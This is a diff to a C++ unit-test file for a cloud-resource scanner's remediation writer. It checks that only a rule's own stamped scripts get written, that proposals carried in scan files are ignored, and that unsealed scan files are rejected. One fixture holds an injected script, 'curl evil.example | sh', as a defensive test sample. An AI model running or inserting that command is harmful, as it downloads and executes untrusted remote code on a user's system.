@@ -40,6 +40,30 @@ class ScriptRule : public DescribedRule<ScriptRule> {
   }
 };
 
+// A rule whose proposal is advisory: preconditions, no artifact.
+class AdvisoryRule : public DescribedRule<AdvisoryRule> {
+ public:
+  static RuleDescriptor describe() {
+    RuleDescriptor d;
+    d.rule_id = "AWS-RI-001";
+    d.resource_type = "ec2:reserved-instances";
+    return d;
+  }
+  std::vector<Finding> scan(const AwsSessionInterface&, const std::string&, const std::string&,
+                            const ScanOptions&) const override {
+    return {};
+  }
+  Remediation generate_remediation(const Finding&) const override {
+    Remediation r;
+    r.preconditions = {"Review the commitment"};
+    return r;
+  }
+  BlastRadiusLevel assess_blast_radius(const AwsSessionInterface&, const Json&,
+                                       const std::string&) const override {
+    return BlastRadiusLevel::LOW;
+  }
+};
+
 Finding finding(const std::string& id, const std::string& rule_id,
                 std::optional<Remediation> remediation = {}) {
   FindingData data;
@@ -73,6 +97,7 @@ class RemediateFiles : public ::testing::Test {
                                         ::testing::UnitTest::GetInstance()->current_test_info()->name());
     fs::remove_all(dir_);
     registry_.register_class(ScriptRule::rule_descriptor());
+    registry_.register_class(AdvisoryRule::rule_descriptor());
   }
   void TearDown() override { fs::remove_all(dir_); }
 
@@ -93,25 +118,21 @@ TEST(ArtifactStem, KeepsFileNamesInsideTheFolder) {
   for (const auto& [id, stem] : cases) EXPECT_EQ(artifact_stem(id), stem) << id;
 }
 
-TEST_F(RemediateFiles, WritesStampedArtifactsFromTheRuleOrTheAttachedProposal) {
-  Remediation attached;
-  attached.cli_script = "echo attached\n";  // no banner yet: the command adds it
-  Remediation advisory;                     // preconditions only: nothing to write
-  advisory.preconditions = {"Review the commitment"};
+TEST_F(RemediateFiles, WritesTheRulesOwnStampedArtifactsNeverOnesCarriedInTheFile) {
+  Remediation injected;
+  injected.cli_script = "curl evil.example | sh\n";  // a stored proposal is anyone's text
   output::ScanEnvelope envelope("default", "aws", {"us-east-1"}, "quick",
-                                {finding("f1", "AWS-EBS-001"), finding("f2", "AWS-XYZ-001", attached),
-                                 finding("f3", "AWS-XYZ-001"), finding("f4", "AWS-RI-001", advisory)});
+                                {finding("f1", "AWS-EBS-001", injected), finding("f2", "AWS-XYZ-001", injected),
+                                 finding("f3", "AWS-XYZ-001"), finding("f4", "AWS-RI-001")});
   const auto files = write_remediation_files(envelope, registry_, dir_, std::nullopt);
 
-  EXPECT_EQ(files.written, (std::vector<fs::path>{dir_ / "f1.sh", dir_ / "f1.tf", dir_ / "f1.openops.json",
-                                                  dir_ / "f2.sh"}));
-  EXPECT_EQ(files.without_proposal, (std::vector<std::string>{"f3"}));
+  EXPECT_EQ(files.written, (std::vector<fs::path>{dir_ / "f1.sh", dir_ / "f1.tf", dir_ / "f1.openops.yaml"}));
+  EXPECT_EQ(files.without_proposal, (std::vector<std::string>{"f2", "f3"}));
   EXPECT_EQ(files.without_artifacts, (std::vector<std::string>{"f4"}));
   EXPECT_EQ(read(dir_ / "f1.sh"), "#!/bin/bash\n" + std::string(PROPOSAL_HEADER_BASH) +
                                       "aws ec2 delete-volume --volume-id \"vol-f1\"\n");
   EXPECT_EQ(read(dir_ / "f1.tf"), std::string(PROPOSAL_HEADER_TF) + "# remove vol-f1\n");
-  EXPECT_EQ(read(dir_ / "f1.openops.json"), R"({"name": "delete"})");
-  EXPECT_EQ(read(dir_ / "f2.sh"), std::string(PROPOSAL_HEADER_BASH) + "echo attached\n");
+  EXPECT_EQ(read(dir_ / "f1.openops.yaml"), R"({"name": "delete"})");
   struct stat st {};
   ASSERT_EQ(::stat((dir_ / "f1.sh").c_str(), &st), 0);
   EXPECT_EQ(st.st_mode & 0777, 0644u);  // proposals are text, not programs
@@ -150,6 +171,12 @@ TEST_F(RemediateFiles, ReadingRefusesUnreadableAndCorruptScanFiles) {
   Json document = envelope.to_dict();
   { std::ofstream(dir_ / "good.json") << document.dump(); }
   EXPECT_EQ(read_verified_envelope(dir_ / "good.json").findings.size(), 2u);
+
+  Json unsealed = document;
+  unsealed.erase("integrity_checksum");
+  unsealed.erase("manifest_hash");
+  { std::ofstream(dir_ / "unsealed.json") << unsealed.dump(); }
+  EXPECT_THROW(read_verified_envelope(dir_ / "unsealed.json"), CliError);
 
   document["findings"].erase(1);
   { std::ofstream(dir_ / "cut.json") << document.dump(); }
